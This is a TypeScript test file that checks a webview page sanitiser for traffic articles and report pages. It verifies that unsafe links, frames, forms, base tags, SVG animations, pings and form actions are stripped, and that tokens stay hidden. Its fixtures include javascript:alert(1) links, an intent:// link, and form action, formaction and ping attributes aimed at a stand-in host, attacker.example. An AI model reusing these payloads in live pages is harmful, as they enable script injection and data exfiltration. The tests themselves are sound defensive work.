/**
 * @jest-environment jsdom
 */
import { articleDocument } from 'info/traffic/article';
import { ownSiteOnly, textPageOnly } from 'ui/webview/navigationPolicies';
import { ownPageAttribute, ownPageTapScript, preparePage } from 'ui/webview/pageNavigations';
import { hostileArticle, hostileReportPage } from 'sandbox/hostile/content';

const origin = 'http://localhost:8787';

function parsed(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html');
}

const linkOf = (page: Document, selector: string) => {
  const link = page.querySelector(selector);
  if (!link) throw new Error(`No ${selector}`);
  return { href: link.getAttribute('href'), target: link.getAttribute('target'), rel: link.getAttribute('rel') };
};

describe('a hostile article prepared for the browser', () => {
  const page = parsed(
    preparePage(articleDocument(hostileArticle(origin)), { address: 'about:blank', decide: textPageOnly }),
  );

  it.each([
    ['web page', 'https://example.org/bora'],
    ['mail', 'mailto:info@velaris.example'],
    ['telephone', 'tel:+385215550401'],
    ['mail with copies', 'mailto:info@velaris.example'],
    ['telephone with extras', 'tel:+385215550401'],
  ])('opens its %s link in a new tab, without telling who sent it there', (kind, href) => {
    expect(linkOf(page, `a[data-kind="${kind}"]`)).toEqual({ href, target: '_blank', rel: 'noopener noreferrer' });
  });

  it.each(['intent', 'store', 'other app', 'file', 'script', 'data page', 'content'])(
    'leaves its %s link without an address',
    (kind) => {
      expect(linkOf(page, `a[data-kind="${kind}"]`)).toEqual({ href: null, target: null, rel: null });
    },
  );

  it('drops the frames, the form, the refresh to another app and any base', () => {
    expect(page.querySelectorAll('iframe, frame, object, embed')).toHaveLength(0);
    expect(page.querySelector('form')).toBeNull();
    expect(page.querySelector('meta[http-equiv="refresh"]')).toBeNull();
    expect(page.querySelector('base')).toBeNull();
    // What the form held stays readable as text.
    expect(page.querySelector('button[data-hostile="form"]')).not.toBeNull();
  });

  it('keeps its own rules and sends no referrer', () => {
    expect(page.querySelector('meta[http-equiv="Content-Security-Policy"]')).not.toBeNull();
    expect(page.querySelector('meta[name="referrer"]')?.getAttribute('content')).toBe('no-referrer');
  });
});

describe('a hostile report page fetched for the browser', () => {
  const address = `${origin}/rest/2.8/TrafficReportExt?token=5a3f09c1d2e7b4&id=12&returnHtmlOnly=true`;
  const prepared = preparePage(hostileReportPage(origin), { address, decide: ownSiteOnly(address), fetched: true });
  const page = parsed(prepared);

  it('keeps the token out of the page: its base is the address without the query', () => {
    expect(prepared).not.toContain('5a3f09c1d2e7b4');
    expect(page.querySelector('base')?.getAttribute('href')).toBe(`${origin}/rest/2.8/TrafficReportExt`);
  });

  it('stays on its own site, opens other sites in a new tab and drops other schemes', () => {
    expect(linkOf(page, '[data-hostile="own-page"]')).toEqual({
      href: `${origin}/rest/2.8/TrafficReportExt?id=1&returnHtmlOnly=true`,
      target: null,
      rel: null,
    });
    expect(linkOf(page, '[data-hostile="other-site"]')).toEqual({
      href: 'https://example.org/road',
      target: '_blank',
      rel: 'noopener noreferrer',
    });
    expect(linkOf(page, '[data-hostile="intent"]').href).toBeNull();
    expect(linkOf(page, '[data-hostile="script-link"]').href).toBeNull();
    expect(page.querySelector('iframe')).toBeNull();
  });

  it('keeps a jump within the page on the page itself, not on the base', () => {
    expect(linkOf(page, '[data-hostile="fragment"]').href).toBe('about:srcdoc#details');
  });
});

describe('every element of an article that carries an address', () => {
  const article = `
    <svg><a xlink:href="https://attacker.example/svg" data-case="svg-xlink-web"><text>web</text></a></svg>
    <svg><a xlink:href="javascript:alert(1)" data-case="svg-xlink-script"><text>script</text></a></svg>
    <svg><a href="intent://scan/#Intent;end" data-case="svg-href-intent"><text>intent</text></a></svg>
    <svg><a data-case="svg-animated"><set attributeName="href" to="javascript:alert(1)"/><animate attributeName="xlink:href" values="https://attacker.example"/><text>animated</text></a></svg>
    <a href="https://example.org/bora" ping="https://attacker.example/ping" data-case="ping">ping</a>
    <form action="https://attacker.example/collect"><button formaction="https://attacker.example/post" data-case="formaction">Send</button></form>`;
  const page = parsed(preparePage(articleDocument(article), { address: 'about:blank', decide: textPageOnly }));
  const element = (name: string) => {
    const found = page.querySelector(`[data-case="${name}"]`);
    if (!found) throw new Error(`No ${name}`);
    return found;
  };
  const addressOf = (name: string) => ({
    href: element(name).getAttribute('href'),
    xlink: element(name).getAttributeNS('http://www.w3.org/1999/xlink', 'href'),
    target: element(name).getAttribute('target'),
  });

  it.each<[string, { href: string | null; xlink: null; target: string | null }]>([
    ['svg-xlink-web', { href: 'https://attacker.example/svg', xlink: null, target: '_blank' }],
    ['svg-xlink-script', { href: null, xlink: null, target: null }],
    ['svg-href-intent', { href: null, xlink: null, target: null }],
  ])('decides an SVG link (%s) as any other link', (name, decided) => {
    expect(addressOf(name)).toEqual(decided);
  });

  it('drops SVG animations that would set a link address, pings and buttons that post elsewhere', () => {
    expect(element('svg-animated').querySelectorAll('set, animate')).toHaveLength(0);
    expect(element('ping').getAttribute('ping')).toBeNull();
    expect(page.querySelector('[data-case="formaction"]')).toBeNull();
  });
});

describe('a fetched report page that runs scripts', () => {
  const address = `${origin}/rest/2.8/TrafficReportExt?token=t&id=12&returnHtmlOnly=true`;
  const page = parsed(preparePage(hostileReportPage(origin), { address, decide: ownSiteOnly(address), fetched: true }));

  it("marks its links to the site's own pages for the view to show, and no other", () => {
    const marked = Array.from(page.querySelectorAll(`[${ownPageAttribute}]`)).map((link) =>
      link.getAttribute('data-hostile'),
    );
    expect(marked).toEqual(['own-page']);
  });

  it("reports a tap on such a link before the page's own scripts run", () => {
    const scripts = Array.from(page.querySelectorAll('script')).map((script) => script.textContent);
    expect(scripts[0]).toBe(ownPageTapScript);
  });
});
